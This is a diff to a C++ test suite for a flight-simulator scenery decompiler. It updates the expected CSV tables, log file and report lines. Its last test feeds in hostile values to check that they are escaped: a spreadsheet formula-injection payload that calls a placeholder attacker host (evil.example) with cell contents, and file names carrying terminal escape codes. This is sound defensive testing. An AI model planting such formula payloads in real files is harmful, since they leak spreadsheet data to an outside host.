@@ -127,8 +127,12 @@ std::string NotThisKind(const std::string& name) {
          ": not a BGL file";
 }
 
+// The mark a table begins with.
+const std::string kBom = "\xEF\xBB\xBF";
+
 std::string Index(const std::string& lib) {
-  return Host(
+  return kBom +
+         Host(
              "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
              "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
              "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
@@ -140,16 +144,37 @@ std::string Index(const std::string& lib) {
 }
 
 const std::string kAirports = Host(
-    "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n"
+    "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
     "KAB1,K7,Chile,\"Region, \"\"Metro\"\"\",Santiago,\"Smith's \"\"Big\"\" Field, North\","
-    "-33.500000,-70.250000,1.50,1,field.bgl\r\n"
-    "KAB2,K1,France,,Lyon,Plain Strip,45.750000,4.850000,-2.00,2,nested/deeper/Two.BGL\r\n");
+    "-33.500000,-70.250000,1.50,1,field.bgl,yes\r\n"
+    "KAB2,K1,France,,Lyon,Plain Strip,45.750000,4.850000,-2.00,2,nested/deeper/Two.BGL,yes\r\n");
+// No airport of the library is defined twice.
+const std::string kNoConflicts =
+    kBom +
+    "ident,definitions,in_effect,priority,delete_runways,delete_starts,delete_frequencies,"
+    "delete_all\r\n";
 
+// The report without its last line, which says where the tables went.
 std::string Report(const std::string& lib) {
-  return Host("4 scenery files: 2 clean, 1 with problems, 0 not decompiled, 1 not of this kind\n"
-              "partial nested/damaged.bgl: Error: unexpected ID for airport record\n"
-              "other-kind nested/other.bgl: ") +
-         NotThisKind(OtherFile(lib)) + "\n";
+  return Host(
+             "partial nested/damaged.bgl: Error: unexpected ID for airport record\n"
+             "other-kind nested/other.bgl: ") +
+         NotThisKind(OtherFile(lib)) +
+         "\n"
+         "4 scenery files: 2 clean, 1 with problems, 0 not decompiled, 1 not of this kind\n"
+         "0 airports defined more than once\n";
+}
+
+// The report's last line for tables written in `top`.
+std::string Written(const std::string& top) {
+  return "Tables written in " + top +
+         ": morvane-index.csv, morvane-airports.csv, morvane-conflicts.csv, morvane-log.txt\n";
+}
+
+std::string WrittenWithPage(const std::string& top) {
+  return "Tables written in " + top +
+         ": morvane-index.csv, morvane-airports.csv, morvane-conflicts.csv, "
+         "morvane-log.txt, morvane-airports.html\n";
 }
 
 const std::string kBanner = "Program Morvane  version 2006-12-30\n";
@@ -195,7 +220,7 @@ TEST(LibraryRun, FolderIntoOutputFolder) {
 
   kit::KitRun r = kit::RunProgram({"-j", "3", lib, root + "/out"});
   EXPECT_EQ(r.exitCode, 2);
-  EXPECT_EQ(r.out, kBanner + Report(lib));
+  EXPECT_EQ(r.out, kBanner + Report(lib) + Written(root + "/out"));
   EXPECT_EQ(r.err, "");
   EXPECT_EQ(Snapshot(lib), input);
 
@@ -204,14 +229,23 @@ TEST(LibraryRun, FolderIntoOutputFolder) {
                                      "field_00.mdl",
                                      "field_01.mdl",
                                      "morvane-airports.csv",
+                                     "morvane-conflicts.csv",
                                      "morvane-index.csv",
+                                     "morvane-log.txt",
                                      "nested",
                                      "nested/damaged.xml",
                                      "nested/deeper",
                                      "nested/deeper/Two.xml"};
   EXPECT_EQ(Names(out), layout);
   EXPECT_EQ(out["morvane-index.csv"], Index(lib));
-  EXPECT_EQ(out["morvane-airports.csv"], kAirports);
+  EXPECT_EQ(out["morvane-airports.csv"], kBom + kAirports);
+  EXPECT_EQ(out["morvane-conflicts.csv"], kNoConflicts);
+  // Every line of every file that printed any, in path order.
+  EXPECT_EQ(out["morvane-log.txt"], "Lines printed by the files of a library run of Morvane\r\n" +
+                                        Host("nested/damaged.bgl: exit code 2\r\n"
+                                             "  Error: unexpected ID for airport record\r\n"
+                                             "nested/other.bgl: exit code 1\r\n  ") +
+                                        NotThisKind(OtherFile(lib)) + "\r\n");
   for (const auto& [name, content] : out) {
     if (name.ends_with(".xml")) {
       EXPECT_EQ(kit::XmlProblem(content), "") << name;
@@ -244,6 +278,8 @@ TEST(LibraryRun, FolderIntoOutputFolder) {
   Tree libraryOut = Snapshot(root + "/library");
   libraryOut.erase("morvane-index.csv");
   libraryOut.erase("morvane-airports.csv");
+  libraryOut.erase("morvane-conflicts.csv");
+  libraryOut.erase("morvane-log.txt");
   EXPECT_EQ(singleOut, libraryOut);
 }
 
@@ -263,7 +299,7 @@ TEST(LibraryRun, OneJobAndEightJobsWriteTheSameFiles) {
     EXPECT_EQ(r.exitCode, 2) << jobs[k];
     runs[k] = Snapshot(root + "/out");
   }
-  EXPECT_EQ(runs[0].size(), 9u + 1 + 12 * 3);
+  EXPECT_EQ(runs[0].size(), 11u + 1 + 12 * 3);
   EXPECT_EQ(runs[0], runs[1]);
 }
 
@@ -289,19 +325,25 @@ TEST(LibraryRun, DocumentsBesideTheirInputs) {
   // by one.
   kit::KitRun r = kit::RunProgram({"-j", "2", lib + "/"});
   EXPECT_EQ(r.exitCode, 2);
-  EXPECT_EQ(r.out, kBanner + Report(lib + "/"));
+  EXPECT_EQ(r.out, kBanner + Report(lib + "/") + Written(lib + "/"));
   Tree after = Snapshot(lib);
   for (const auto& [name, content] : input) EXPECT_EQ(after[name], content) << name;
   std::vector<std::string> added;
   for (const auto& [name, content] : after) {
     if (!input.count(name)) added.push_back(name);
   }
-  std::vector<std::string> expected = {
-      "field.xml",         "field_00.mdl",       "field_01.mdl",         "morvane-airports.csv",
-      "morvane-index.csv", "nested/damaged.xml", "nested/deeper/Two.xml"};
+  std::vector<std::string> expected = {"field.xml",
+                                       "field_00.mdl",
+                                       "field_01.mdl",
+                                       "morvane-airports.csv",
+                                       "morvane-conflicts.csv",
+                                       "morvane-index.csv",
+                                       "morvane-log.txt",
+                                       "nested/damaged.xml",
+                                       "nested/deeper/Two.xml"};
   EXPECT_EQ(added, expected);
   EXPECT_EQ(after["morvane-index.csv"], Index(lib + "/"));
-  EXPECT_EQ(after["morvane-airports.csv"], kAirports);
+  EXPECT_EQ(after["morvane-airports.csv"], kBom + kAirports);
   EXPECT_NE(after["field.xml"].find("<!-- " + lib + "/field.bgl disassembled by Morvane"),
             std::string::npos);
 }
@@ -312,13 +354,11 @@ TEST(LibraryRun, SeveralFilesEachBesideItself) {
   kit::KitRun r = kit::RunProgram(
       {lib + "/nested/deeper/Two.BGL", lib + "/nested/damaged.bgl", lib + "/field.bgl"});
   EXPECT_EQ(r.exitCode, 2);
-  EXPECT_EQ(r.out, kBanner +
-                       "3 scenery files: 2 clean, 1 with problems, 0 not decompiled, 0 not of "
-                       "this kind\n"
-                       "partial " +
-                       lib +
+  EXPECT_EQ(r.out, kBanner + "partial " + lib +
                        "/nested/damaged.bgl: Error: unexpected ID for airport "
-                       "record\n");
+                       "record\n"
+                       "3 scenery files: 2 clean, 1 with problems, 0 not decompiled, 0 not of "
+                       "this kind\n");
   EXPECT_TRUE(kit::FileExists(lib + "/nested/deeper/Two.xml"));
   EXPECT_TRUE(kit::FileExists(lib + "/field_01.mdl"));
   EXPECT_FALSE(kit::FileExists(lib + "/morvane-index.csv"));
@@ -327,15 +367,16 @@ TEST(LibraryRun, SeveralFilesEachBesideItself) {
       kit::RunProgram({"--list", lib + "/field.bgl", lib + "/nested/deeper/Two.BGL"});
   EXPECT_EQ(clean.exitCode, 0);
   EXPECT_EQ(clean.out,
-            "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n"
+            "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
             "KAB1,K7,Chile,\"Region, \"\"Metro\"\"\",Santiago,\"Smith's \"\"Big\"\" Field, "
             "North\",-33.500000,-70.250000,1.50,1," +
                 lib +
-                "/field.bgl\r\n"
+                "/field.bgl,yes\r\n"
                 "KAB2,K1,France,,Lyon,Plain Strip,45.750000,4.850000,-2.00,2," +
-                lib + "/nested/deeper/Two.BGL\r\n");
+                lib + "/nested/deeper/Two.BGL,yes\r\n");
   EXPECT_EQ(clean.err,
-            "2 scenery files: 2 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n");
+            "2 scenery files: 2 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n"
+            "0 airports defined more than once\n");
 }
 
 // Two names that are both scenery files are two inputs, never an input and
@@ -406,11 +447,7 @@ TEST(LibraryRun, EveryNameEndingInBglIsAnInput) {
 
   const std::string bad = "Error: BGL is not of a type that can be disassembled by this program: ";
   EXPECT_EQ(r.exitCode, 2);
-  EXPECT_EQ(r.out, kBanner +
-                       "9 scenery files: 1 clean, 1 with problems, 0 not decompiled, 7 not of "
-                       "this kind\n"
-                       "other-kind cut.bgl: " +
-                       bad +
+  EXPECT_EQ(r.out, kBanner + "other-kind cut.bgl: " + bad +
                        "cut.bgl: too short for a header\n"
                        "other-kind damaged.bgl: " +
                        bad +
@@ -430,7 +467,10 @@ TEST(LibraryRun, EveryNameEndingInBglIsAnInput) {
                        bad +
                        "text.bgl: not a BGL file\n"
                        "other-kind tiny.bgl: " +
-                       bad + "tiny.bgl: too short for a header\n");
+                       bad +
+                       "tiny.bgl: too short for a header\n"
+                       "9 scenery files: 1 clean, 1 with problems, 0 not decompiled, 7 not of "
+                       "this kind\n");
   EXPECT_EQ(r.err, "");
   Tree after = Snapshot(dir);
   for (const auto& [name, content] : before) EXPECT_EQ(after[name], content) << name;
@@ -448,20 +488,24 @@ TEST(LibraryRun, ListOfOneFile) {
   kit::KitRun field = kit::RunProgram({lib + "/field.bgl", "--list"});
   EXPECT_EQ(field.exitCode, 0);
   EXPECT_EQ(field.out,
-            "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n"
+            "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
             "KAB1,K7,Chile,\"Region, \"\"Metro\"\"\",Santiago,\"Smith's \"\"Big\"\" Field, "
             "North\",-33.500000,-70.250000,1.50,1," +
-                lib + "/field.bgl\r\n");
+                lib + "/field.bgl,yes\r\n");
   EXPECT_EQ(field.err,
-            "1 scenery files: 1 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n");
+            "1 scenery files: 1 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n"
+            "0 airports defined more than once\n");
 
   kit::KitRun other = kit::RunProgram({"--list", lib + "/nested/other.bgl"});
   EXPECT_EQ(other.exitCode, 1);
-  EXPECT_EQ(other.out, "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n");
-  EXPECT_EQ(other.err,
-            "1 scenery files: 0 clean, 0 with problems, 0 not decompiled, 1 not of this kind\n"
-            "other-kind " +
-                lib + "/nested/other.bgl: " + NotThisKind(lib + "/nested/other.bgl") + "\n");
+  EXPECT_EQ(other.out,
+            "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n");
+  EXPECT_EQ(other.err, "other-kind " + lib +
+                           "/nested/other.bgl: " + NotThisKind(lib + "/nested/other.bgl") +
+                           "\n"
+                           "1 scenery files: 0 clean, 0 with problems, 0 not decompiled, 1 not of "
+                           "this kind\n"
+                           "0 airports defined more than once\n");
   EXPECT_EQ(Snapshot(root), before);
 }
 
@@ -477,14 +521,17 @@ TEST(LibraryRun, NothingToDecompile) {
   kit::WriteFile(root + "/empty/sub/x.bgl", Text("text\n"));
   kit::KitRun other = kit::RunProgram({root + "/empty", root + "/out"});
   EXPECT_EQ(other.exitCode, 1);
-  EXPECT_EQ(other.out, kBanner +
-                           "1 scenery files: 0 clean, 0 with problems, 0 not decompiled, 1 not of "
-                           "this kind\n"
-                           "other-kind " +
-                           Host("sub/x.bgl") +
+  EXPECT_EQ(other.out, kBanner + "other-kind " + Host("sub/x.bgl") +
                            ": Error: BGL is not of a type that can be "
                            "disassembled by this program: " +
-                           root + "/empty" + kSep + Host("sub/x.bgl") + ": not a BGL file\n");
+                           root + "/empty" + kSep + Host("sub/x.bgl") +
+                           ": not a BGL file\n"
+                           "1 scenery files: 0 clean, 0 with problems, 0 not decompiled, 1 not of "
+                           "this kind\n"
+                           "0 airports defined more than once\n" +
+                           Written(root + "/out"));
+  // Nothing was written for the file: no folder of it is left.
+  EXPECT_FALSE(fs::exists(root + "/out/sub"));
 }
 
 TEST(LibraryRun, KeepsATableItDidNotWrite) {
@@ -505,7 +552,7 @@ TEST(LibraryRun, KeepsATableItDidNotWrite) {
 
   kit::KitRun forced = kit::RunProgram({"-f", lib, root + "/out"});
   EXPECT_EQ(forced.exitCode, 2);
-  EXPECT_EQ(forced.out, kBanner + Report(lib));
+  EXPECT_EQ(forced.out, kBanner + Report(lib) + Written(root + "/out"));
   EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"), Index(lib));
 }
 
@@ -520,7 +567,7 @@ TEST(LibraryRun, PicturesAndThePageOfTheAirports) {
     fs::remove_all(root + "/out");
     kit::KitRun r = kit::RunProgram({"--svg", "-j", jobs[k], lib, root + "/out"});
     EXPECT_EQ(r.exitCode, 2) << jobs[k];
-    EXPECT_EQ(r.out, kBanner + Report(lib)) << jobs[k];
+    EXPECT_EQ(r.out, kBanner + Report(lib) + WrittenWithPage(root + "/out")) << jobs[k];
     runs[k] = Snapshot(root + "/out");
   }
   EXPECT_EQ(runs[0], runs[1]);
@@ -531,7 +578,9 @@ TEST(LibraryRun, PicturesAndThePageOfTheAirports) {
                                      "field_KAB1.svg",
                                      "morvane-airports.csv",
                                      "morvane-airports.html",
+                                     "morvane-conflicts.csv",
                                      "morvane-index.csv",
+                                     "morvane-log.txt",
                                      "nested",
                                      "nested/damaged.xml",
                                      "nested/deeper",
@@ -539,7 +588,7 @@ TEST(LibraryRun, PicturesAndThePageOfTheAirports) {
                                      "nested/deeper/Two_KAB2.svg"};
   EXPECT_EQ(Names(out), layout);
   EXPECT_EQ(out["morvane-index.csv"], Index(lib));
-  EXPECT_EQ(out["morvane-airports.csv"], kAirports);
+  EXPECT_EQ(out["morvane-airports.csv"], kBom + kAirports);
 
   const std::string& page = out["morvane-airports.html"];
   // Well-formed after its document type line (which the Windows build's
@@ -577,7 +626,7 @@ TEST(LibraryRun, PicturesAndThePageOfTheAirports) {
   // Another run replaces the page it wrote, but not a page of the same
   // name that someone else wrote, unless forced.
   kit::KitRun again = kit::RunProgram({"--svg", lib, root + "/out"});
-  EXPECT_EQ(again.out, kBanner + Report(lib));
+  EXPECT_EQ(again.out, kBanner + Report(lib) + WrittenWithPage(root + "/out"));
   const std::string mine = "<!DOCTYPE html>\n<html><body>My airports</body></html>\n";
   kit::WriteFile(root + "/out/morvane-airports.html", Text(mine));
   kit::KitRun kept = kit::RunProgram({"--svg", lib, root + "/out"});
@@ -588,7 +637,7 @@ TEST(LibraryRun, PicturesAndThePageOfTheAirports) {
                           "replaces it)\n");
   EXPECT_EQ(kit::ReadFile(root + "/out/morvane-airports.html"), mine);
   kit::KitRun forced = kit::RunProgram({"--svg", "--force", lib, root + "/out"});
-  EXPECT_EQ(forced.out, kBanner + Report(lib));
+  EXPECT_EQ(forced.out, kBanner + Report(lib) + WrittenWithPage(root + "/out"));
   EXPECT_EQ(Snapshot(root + "/out"), out);
 }
 
@@ -634,11 +683,11 @@ std::vector<uint8_t> SharedNameFile(char letter, int count, const std::string& n
 // The airport table of the files of SharedNameFile, as it is written.
 std::string SharedNameTable(const std::vector<std::pair<char, std::string>>& files, int count,
                             const std::string& name) {
-  std::string table = "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n";
+  std::string table = "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n";
   for (const auto& [letter, file] : files) {
     for (int i = 0; i < count; ++i) {
       table += SharedNameIdent(letter, i) + ",R1,Chile,,Lyon," + name +
-               ",47.500000,-122.250000,0.00,0," + file + "\r\n";
+               ",47.500000,-122.250000,0.00,0," + file + ",yes\r\n";
     }
   }
   return table;
@@ -676,11 +725,14 @@ TEST(LibraryRun, AirportsSharingOneLongName) {
     EXPECT_EQ(r.exitCode, 0);
     EXPECT_EQ(r.out,
               "2 scenery files: 2 clean, 0 with problems, 0 not decompiled, 0 not of "
-              "this kind\n");
-    EXPECT_EQ(kit::ReadFile(out + "/morvane-airports.csv"), table);
-    EXPECT_EQ(Names(Snapshot(out)),
-              (std::vector<std::string>{"morvane-airports.csv", "morvane-index.csv", "one.xml",
-                                        "two.xml"}));
+              "this kind\n"
+              "0 airports defined more than once\n" +
+                  Written(out));
+    EXPECT_EQ(kit::ReadFile(out + "/morvane-airports.csv"), kBom + table);
+    EXPECT_EQ(
+        Names(Snapshot(out)),
+        (std::vector<std::string>{"morvane-airports.csv", "morvane-conflicts.csv",
+                                  "morvane-index.csv", "morvane-log.txt", "one.xml", "two.xml"}));
 #ifndef _WIN32
     // With --list the rows wait in the folder for temporaries.
     const std::string temporaries = root + "/tmp" + jobs;
@@ -716,7 +768,7 @@ TEST(LibraryRun, TablesPastTheBudgetOfTheInputs) {
   ASSERT_EQ(RunHere({"-q", lib, out}).exitCode, 0);
   const std::string index = kit::ReadFile(out + "/morvane-index.csv");
   ASSERT_EQ(kit::ReadFile(out + "/morvane-airports.csv"),
-            SharedNameTable({{'A', "one.bgl"}}, 12, name));
+            kBom + SharedNameTable({{'A', "one.bgl"}}, 12, name));
 
   // Each document (1.2 MB) within its file's limit, the two files' tables
   // (2.4 MB) beyond theirs.
@@ -729,14 +781,16 @@ TEST(LibraryRun, TablesPastTheBudgetOfTheInputs) {
   EXPECT_EQ(r.exitCode, 1);
   EXPECT_EQ(r.out,
             "2 scenery files: 2 clean, 0 with problems, 0 not decompiled, 0 not of this kind\n"
+            "0 airports defined more than once\n"
             "Error: the output would exceed 256 times the size of the input: the file repeats its "
             "data\n");
   EXPECT_EQ(kit::ReadFile(out + "/morvane-index.csv"), index);
   EXPECT_EQ(kit::ReadFile(out + "/morvane-airports.csv"),
-            SharedNameTable({{'A', "one.bgl"}}, 12, name));
-  EXPECT_EQ(Names(Snapshot(out)),
-            (std::vector<std::string>{"morvane-airports.csv", "morvane-index.csv", "one.xml",
-                                      "two.xml"}));
+            kBom + SharedNameTable({{'A', "one.bgl"}}, 12, name));
+  EXPECT_EQ(
+      Names(Snapshot(out)),
+      (std::vector<std::string>{"morvane-airports.csv", "morvane-conflicts.csv",
+                                "morvane-index.csv", "morvane-log.txt", "one.xml", "two.xml"}));
 
   // A table on standard output stops where it would pass the budget.
   InProcessRun list = RunHere({"-q", "--list", lib});
@@ -829,25 +883,32 @@ TEST(LibraryRun, OneOwnerPerDocumentName) {
   kit::WriteFile(lib + "/field.BGL", TwoFile());
   kit::WriteFile(lib + "/two.bgl", TwoFile());
   const std::string report =
+      "failed field.BGL: Error: its document name is taken by Field.bgl\n"
       "3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not of this kind\n"
-      "failed field.BGL: Error: its document name is taken by Field.bgl\n";
+      "0 airports defined more than once\n";
   const std::string index =
+      kBom +
       "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
       "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
       "Field.bgl,ok,0,Field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
       "field.BGL,failed,1,,0,0,0,0,0,0,0,0,0,0,1,Error: its document name is taken by "
       "Field.bgl\r\n"
       "two.bgl,ok,0,two.xml,1,0,0,1,0,0,0,0,0,0,0,\r\n";
-  const std::vector<std::string> layout = {"Field.xml",         "Field_00.mdl",
-                                           "Field_01.mdl",      "morvane-airports.csv",
-                                           "morvane-index.csv", "two.xml"};
+  const std::vector<std::string> layout = {"Field.xml",
+                                           "Field_00.mdl",
+                                           "Field_01.mdl",
+                                           "morvane-airports.csv",
+                                           "morvane-conflicts.csv",
+                                           "morvane-index.csv",
+                                           "morvane-log.txt",
+                                           "two.xml"};
   Tree runs[2];
   const char* jobs[2] = {"1", "8"};
   for (int k = 0; k < 2; ++k) {
     fs::remove_all(root + "/out");
     kit::KitRun r = kit::RunProgram({"-j", jobs[k], lib, root + "/out"});
     EXPECT_EQ(r.exitCode, 2) << jobs[k];
-    EXPECT_EQ(r.out, kBanner + report) << jobs[k];
+    EXPECT_EQ(r.out, kBanner + report + Written(root + "/out")) << jobs[k];
     runs[k] = Snapshot(root + "/out");
   }
   EXPECT_EQ(runs[0], runs[1]);
@@ -860,12 +921,11 @@ TEST(LibraryRun, OneOwnerPerDocumentName) {
   kit::KitRun files =
       kit::RunProgram({"-j", "8", lib + "/two.bgl", lib + "/field.BGL", lib + "/Field.bgl"});
   EXPECT_EQ(files.exitCode, 2);
-  EXPECT_EQ(files.out, kBanner +
+  EXPECT_EQ(files.out, kBanner + "failed " + lib +
+                           "/field.BGL: Error: its document name is taken by " + lib +
+                           "/Field.bgl\n"
                            "3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not "
-                           "of this kind\n"
-                           "failed " +
-                           lib + "/field.BGL: Error: its document name is taken by " + lib +
-                           "/Field.bgl\n");
+                           "of this kind\n");
   Tree beside = Snapshot(lib);
   std::vector<std::string> besideNames = {"Field.bgl", "Field.xml", "Field_00.mdl", "Field_01.mdl",
                                           "field.BGL", "two.bgl",   "two.xml"};
@@ -949,22 +1009,33 @@ TEST(LibraryRun, AFailedAllocationFailsItsFileOnly) {
   ASSERT_TRUE(WIFEXITED(status)) << "the child ended by signal " << WTERMSIG(status);
   EXPECT_EQ(WEXITSTATUS(status), 2);
   EXPECT_EQ(lines,
-            std::string("3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not of "
+            std::string("failed names.bgl: Error: insufficient memory for the output\n"
+                        "3 scenery files: 2 clean, 0 with problems, 1 not decompiled, 0 not of "
                         "this kind\n"
-                        "failed names.bgl: Error: insufficient memory for the output\n") +
+                        "0 airports defined more than once\n"
+                        "Tables written in ") +
+                out +
+                ": morvane-index.csv, morvane-airports.csv, morvane-conflicts.csv, "
+                "morvane-log.txt\n" +
                 '\0');
   Tree written = Snapshot(out);
-  std::vector<std::string> layout = {"field.xml",         "field_00.mdl",
-                                     "field_01.mdl",      "morvane-airports.csv",
-                                     "morvane-index.csv", "two.xml"};
+  std::vector<std::string> layout = {"field.xml",
+                                     "field_00.mdl",
+                                     "field_01.mdl",
+                                     "morvane-airports.csv",
+                                     "morvane-conflicts.csv",
+                                     "morvane-index.csv",
+                                     "morvane-log.txt",
+                                     "two.xml"};
   EXPECT_EQ(Names(written), layout);
   EXPECT_EQ(written["morvane-index.csv"],
-            "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
-            "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
-            "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
-            "names.bgl,failed,1,,0,0,0,0,0,0,0,0,0,0,1,Error: insufficient memory for the "
-            "output\r\n"
-            "two.bgl,ok,0,two.xml,1,0,0,1,0,0,0,0,0,0,0,\r\n");
+            kBom +
+                "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+                "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
+                "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
+                "names.bgl,failed,1,,0,0,0,0,0,0,0,0,0,0,1,Error: insufficient memory for the "
+                "output\r\n"
+                "two.bgl,ok,0,two.xml,1,0,0,1,0,0,0,0,0,0,0,\r\n");
 }
 
 // Makes `levels` folders named `component`, each in the one before, below
@@ -1029,17 +1100,19 @@ TEST(LibraryRun, PathsTheSystemCannotOpenAreFailedRows) {
   EXPECT_EQ(r.exitCode, 2);
   const std::string problem =
       "Error: unable to read folder " + lib + "/" + relative + ": File name too long";
-  EXPECT_EQ(r.out, kBanner +
-                       "3 scenery files: 1 clean, 0 with problems, 2 not decompiled, 0 not of "
-                       "this kind\n"
-                       "failed " +
-                       relative + ": " + problem +
+  EXPECT_EQ(r.out, kBanner + "failed " + relative + ": " + problem +
                        "\n"
                        "failed loop.bgl: Error: unable to open input file " +
-                       lib + "/loop.bgl: Too many levels of symbolic links\n");
+                       lib +
+                       "/loop.bgl: Too many levels of symbolic links\n"
+                       "3 scenery files: 1 clean, 0 with problems, 2 not decompiled, 0 not of "
+                       "this kind\n"
+                       "0 airports defined more than once\n" +
+                       Written(root + "/out"));
   EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"),
-            "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
-            "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n" +
+            kBom +
+                "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+                "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n" +
                 relative + ",failed,1,,0,0,0,0,0,0,0,0,0,0,1," + problem +
                 "\r\n"
                 "field.bgl,ok,0,field.xml,1,1,0,0,0,0,0,0,0,2,0,\r\n"
@@ -1097,21 +1170,25 @@ TEST(LibraryRun, NamesCannotForgeCellsOrLines) {
   kit::KitRun r = kit::RunProgram({lib, root + "/out"});
   EXPECT_EQ(r.exitCode, 2);
   EXPECT_EQ(r.out, kBanner +
+                       "partial =x\\\\y\\x1b[2J\\x0aforged.bgl: Error: unexpected ID for airport "
+                       "record\n"
                        "2 scenery files: 1 clean, 1 with problems, 0 not decompiled, 0 not of "
                        "this kind\n"
-                       "partial =x\\\\y\\x1b[2J\\x0aforged.bgl: Error: unexpected ID for airport "
-                       "record\n");
+                       "0 airports defined more than once\n" +
+                       Written(root + "/out"));
   EXPECT_EQ(kit::ReadFile(root + "/out/morvane-index.csv"),
-            "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
-            "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
-            "\"'=x\\y\x1b[2J\nforged.bgl\",partial,2,\"'=x\\y\x1b[2J\nforged.xml\","
-            "0,0,0,0,0,0,0,0,0,0,1,Error: unexpected ID for airport record\r\n"
-            "names.bgl,ok,0,names.xml,1,0,0,0,0,0,0,0,0,0,0,\r\n");
+            kBom +
+                "file,status,exit,document,Airport,Vor,Ndb,Marker,Waypoint,Boundary,Geopol,"
+                "ExclusionRectangle,SceneryObject,ModelData,problems,first_problem\r\n"
+                "\"'=x\\y\x1b[2J\nforged.bgl\",partial,2,\"'=x\\y\x1b[2J\nforged.xml\","
+                "0,0,0,0,0,0,0,0,0,0,1,Error: unexpected ID for airport record\r\n"
+                "names.bgl,ok,0,names.xml,1,0,0,0,0,0,0,0,0,0,0,\r\n");
   EXPECT_EQ(kit::ReadFile(root + "/out/morvane-airports.csv"),
-            "ident,region,country,state,city,name,lat,lon,alt,runways,file\r\n"
-            "KAB1,K7,'+country,'-state,'@city,"
-            "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
-            "-33.500000,-70.250000,-2.00,1,names.bgl\r\n");
+            kBom +
+                "ident,region,country,state,city,name,lat,lon,alt,runways,file,in_effect\r\n"
+                "KAB1,K7,'+country,'-state,'@city,"
+                "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\","
+                "-33.500000,-70.250000,-2.00,1,names.bgl,yes\r\n");
 }
 
 #endif
